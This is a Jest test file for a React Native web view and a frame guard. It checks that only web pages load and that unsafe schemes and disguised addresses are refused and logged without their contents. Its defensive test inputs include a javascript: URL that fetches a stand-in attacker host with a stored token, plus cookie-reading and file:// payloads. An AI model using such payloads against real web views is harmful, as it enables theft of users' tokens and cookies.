import { render, screen } from '@testing-library/react-native';

import { MemoryLog } from '../../../test/fakes/memory_log';
import { allowsNavigation } from '../../core/web_navigation';
import type { Services } from '../services';
import { ServicesProvider } from '../services_context';
import { frameableAddress, guardNavigations, isWebAddress } from '../web_frame_guard';
import { NativeWebView } from '../web_view.native';
import { pageMayNavigate } from '../web_view_rules';

/**
 * Both the address the view opens with and the page allowsNavigation judges against: URL_A itself,
 * with or without a query, is refused, while another page of the same host is allowed.
 */
const URL_A = 'https://company.test/admin/app_web_page.php';

function renderView(onNavigationRequest: (url: string) => boolean, hidden = false) {
  const log = new MemoryLog();
  const utils = render(
    <NativeWebView
      url={URL_A}
      onNavigationRequest={onNavigationRequest}
      hidden={hidden}
      testID="wv"
    />,
    {
      // As a wrapper the provider also surrounds whatever rerender is given, so a test can pass
      // the bare view. Only log is filled in; any other service would read as undefined.
      wrapper: ({ children }) => (
        <ServicesProvider services={{ log } as unknown as Services}>{children}</ServicesProvider>
      ),
    },
  );
  // A function, so that each call reads the props of the latest render; a kept object could hold
  // outdated handlers.
  const props = () => screen.getByTestId('wv').props;
  // Returns the view's verdict on a top-level navigation: true lets it proceed, false stops it.
  const ask = (url: string) =>
    props().onShouldStartLoadWithRequest({ url, isTopFrame: true, navigationType: 'click' });
  const pageStarts = () => props().onLoadStart({ nativeEvent: { url: URL_A } });
  return { ...utils, props, ask, pageStarts, log };
}

describe('the phones’ web view', () => {
  test('loads the address once with JavaScript on; a new address does not reload it', () => {
    const { props, rerender } = renderView(() => true);
    const source = props().source;
    expect(source).toEqual({ uri: URL_A });
    expect(props().javaScriptEnabled).toBe(true);
    rerender(
      <NativeWebView url="https://elsewhere.test/" onNavigationRequest={() => true} testID="wv" />,
    );
    // toBe compares identity, so even a new object with the same uri would fail here.
    expect(props().source).toBe(source);
  });

  test('its own first load proceeds without asking; later ones follow the rule', () => {
    const asked: string[] = [];
    const { ask, pageStarts } = renderView((url) => {
      asked.push(url);
      return allowsNavigation(URL_A, url);
    });
    expect(ask(URL_A)).toBe(true);
    pageStarts();
    // The address that passed a moment ago is now refused: once the page has started, the rule
    // decides.
    expect(ask(URL_A)).toBe(false);
    expect(ask(`${URL_A}?section=faq`)).toBe(false);
    expect(ask('https://company.test/pages/contact.php')).toBe(true);
    // Four questions but three entries: the first load never reached the callback.
    expect(asked).toEqual([
      URL_A,
      `${URL_A}?section=faq`,
      'https://company.test/pages/contact.php',
    ]);
  });

  test('nothing but web pages: others are refused, none handed to the system, each logged', () => {
    const asked: string[] = [];
    const { props, ask, pageStarts, log } = renderView((url) => {
      asked.push(url);
      return true;
    });
    pageStarts();
    // The library hands an address outside this list to the system to open; with "*" every scheme
    // comes to the view's own handler instead.
    expect(props().originWhitelist).toEqual(['*']);
    for (const url of [
      'javascript:alert(document.cookie)',
      'file:///data/data/app/files/store.json',
      'data:text/html,<script>1</script>',
      'intent://scan/#Intent;scheme=zxing;end',
      'tel:0790000001',
    ]) {
      expect(ask(url)).toBe(false);
    }
    // The callback would have said yes to everything, so an empty list shows that the view refused
    // these before consulting it.
    expect(asked).toEqual([]);
    expect(log.lines).toEqual(
      ['javascript', 'file', 'data', 'intent', 'tel'].map(
        (scheme) => `Web view refused an address with the scheme "${scheme}:"`,
      ),
    );
    expect(ask('https://company.test/pages/contact.php')).toBe(true);
    // A frame inside the page may load about:blank, although that is not a web address.
    const subframe = props().onShouldStartLoadWithRequest({
      url: 'about:blank',
      isTopFrame: false,
      navigationType: 'other',
    });
    expect(subframe).toBe(true);
  });

  test.each([
    ['javascript:alert(1)', 'javascript'],
    ['file:///sdcard/x.html', 'file'],
    ['data:text/html,x', 'data'],
    ['intent://x#Intent;end', 'intent'],
  ])('made with %s it shows a blank page and logs the scheme only', (url, scheme) => {
    // Rendered directly because renderView always opens URL_A, and here the first address itself
    // is the bad one.
    const log = new MemoryLog();
    render(
      <ServicesProvider services={{ log } as unknown as Services}>
        <NativeWebView url={url} onNavigationRequest={() => true} testID="wv" />
      </ServicesProvider>,
    );
    expect(screen.getByTestId('wv').props.source).toEqual({ uri: 'about:blank' });
    expect(log.lines).toEqual([`Web view refused an address with the scheme "${scheme}:"`]);
  });

  test('a refused navigation is logged without the rest of its address', () => {
    const log = new MemoryLog();
    render(
      <ServicesProvider services={{ log } as unknown as Services}>
        <NativeWebView url={URL_A} onNavigationRequest={() => true} testID="wv" />
      </ServicesProvider>,
    );
    const props = screen.getByTestId('wv').props;
    props.onLoadStart({ nativeEvent: { url: URL_A } });
    props.onShouldStartLoadWithRequest({
      url: 'javascript:fetch("https://evil.test/?t="+localStorage.token)',
      isTopFrame: true,
      navigationType: 'click',
    });
    // Matching the whole line proves that neither the script nor the host in it reached the log.
    expect(log.lines).toEqual(['Web view refused an address with the scheme "javascript:"']);
  });

  test('a hidden view is not drawn', () => {
    const { props } = renderView(() => true, true);
    // The view is still in the tree, shrunk to one transparent point; toMatchObject ignores its
    // other styles.
    expect(props().style).toMatchObject({ opacity: 0, width: 1, height: 1 });
  });
});

describe('the rule both halves apply to a navigation the page starts', () => {
  test.each([
    ['https://company.test/pages/contact.php', true, []],
    [URL_A, false, []],
    ['javascript:alert(1)', false, ['Web view refused an address with the scheme "javascript:"']],
    ['intent://x#Intent;end', false, ['Web view refused an address with the scheme "intent:"']],
  ] as const)('%s: allowed %s', (url, allowed, lines) => {
    const log = new MemoryLog();
    const asked: string[] = [];
    const rule = (next: string) => {
      asked.push(next);
      return allowsNavigation(URL_A, next);
    };
    expect(pageMayNavigate(url, rule, log)).toBe(allowed);
    expect(log.lines).toEqual(lines);
    // The screen's own rule is asked about web pages only.
    expect(asked).toEqual(lines.length === 0 ? [url] : []);
  });

  test('a view made with the blank page shows it and logs no refusal', () => {
    const log = new MemoryLog();
    render(
      <ServicesProvider services={{ log } as unknown as Services}>
        <NativeWebView url="about:blank" onNavigationRequest={() => true} testID="wv" />
      </ServicesProvider>,
    );
    expect(screen.getByTestId('wv').props.source).toEqual({ uri: 'about:blank' });
    expect(log.lines).toEqual([]);
  });
});

describe('the web’s frame', () => {
  // Accepted addresses come back with the scheme in lower case and the query untouched: "%2B" must
  // stay encoded, since a bare "+" in a query is commonly read as a blank.
  test.each([
    ['https://company.test/a', 'https://company.test/a'],
    ['http://127.0.0.1:8080/a', 'http://127.0.0.1:8080/a'],
    ['HTTPS://company.test/a', 'https://company.test/a'],
    [
      'https://company.test/s.php?l=ar&userNationalId=1&token=a%2Bb',
      'https://company.test/s.php?l=ar&userNationalId=1&token=a%2Bb',
    ],
    ['javascript:alert(1)', 'about:blank'],
    ['data:text/html,<b>x</b>', 'about:blank'],
    ['not an address', 'about:blank'],
    ['', 'about:blank'],
    ['https://', 'about:blank'],
  ])('frames %j as %j', (url, framed) => {
    expect(frameableAddress(url)).toBe(framed);
    expect(isWebAddress(url)).toBe(framed !== 'about:blank');
  });

  // The second argument is the app's own address, and pages of its origin (scheme, host and port
  // together) are not framed. Port 443 is the https default and "0443" parses to it, so both
  // match, whereas 8443 or plain http makes another origin. A trailing dot makes another host, so
  // that address is framed, merely lower-cased.
  test.each([
    ['https://app.test/index.html', 'about:blank'],
    ['HTTPS://APP.TEST/', 'about:blank'],
    ['https://app.test:8443/x', 'https://app.test:8443/x'],
    ['http://app.test/x', 'http://app.test/x'],
    ['https://company.test/x', 'https://company.test/x'],
    // As the browser resolves them, these are all the app's own pages.
    ['https://app.test\\home\\profile', 'about:blank'],
    ['https://app.test:443/home', 'about:blank'],
    ['https://app.test:0443/home', 'about:blank'],
    ['https://ap\tp.test/home', 'about:blank'],
    ['https://app.te\nst/home', 'about:blank'],
    ['https://APP.test./x', 'https://app.test./x'],
  ])('from the app at https://app.test, %s is framed as %s', (url, framed) => {
    expect(frameableAddress(url, 'https://app.test/home')).toBe(framed);
  });

  // The same disguises with an explicit port: "08821" parses to 8821.
  test.each([
    'http://localhost:8821\\home\\profile',
    'http://local\thost:8821/home/profile',
    'http://localhost\n:8821/home/profile',
    'http://localhost:08821/home/profile',
    'http://LOCALHOST:8821/home/profile',
  ])('from the app at http://localhost:8821, %j is refused', (url) => {
    expect(frameableAddress(url, 'http://localhost:8821/services')).toBe('about:blank');
  });

  test('in a document it can reach, refuses the links and forms the rule refuses', () => {
    // Holds one handler for each event type, which lets the test fire events without a real
    // document.
    const handlers = new Map<string, (event: unknown) => void>();
    const doc = {
      addEventListener: (type: string, handler: (event: unknown) => void) =>
        handlers.set(type, handler),
      removeEventListener: (type: string) => handlers.delete(type),
    } as unknown as Document;
    const stop = guardNavigations(doc, (url) => allowsNavigation(URL_A, url));

    // Returns true when the click may go on, that is, when preventDefault was not called. A null
    // href plays a click outside any link, where closest finds nothing.
    const click = (href: string | null) => {
      const event = {
        target: { closest: () => (href === null ? null : { href }) },
        preventDefault: jest.fn(),
      };
      handlers.get('click')!(event);
      return event.preventDefault.mock.calls.length === 0;
    };
    // For a submit the event's target is the form itself, so the address is read from its action.
    const submit = (action: string) => {
      const event = { target: { action }, preventDefault: jest.fn() };
      handlers.get('submit')!(event);
      return event.preventDefault.mock.calls.length === 0;
    };
    expect(click(`${URL_A}?section=faq`)).toBe(false);
    expect(click('https://company.test/pages/contact.php')).toBe(true);
    expect(click(null)).toBe(true);
    expect(submit(URL_A)).toBe(false);
    expect(submit('https://company.test/search')).toBe(true);
    stop();
    // Stopping must take off every handler that was added.
    expect(handlers.size).toBe(0);
  });
});
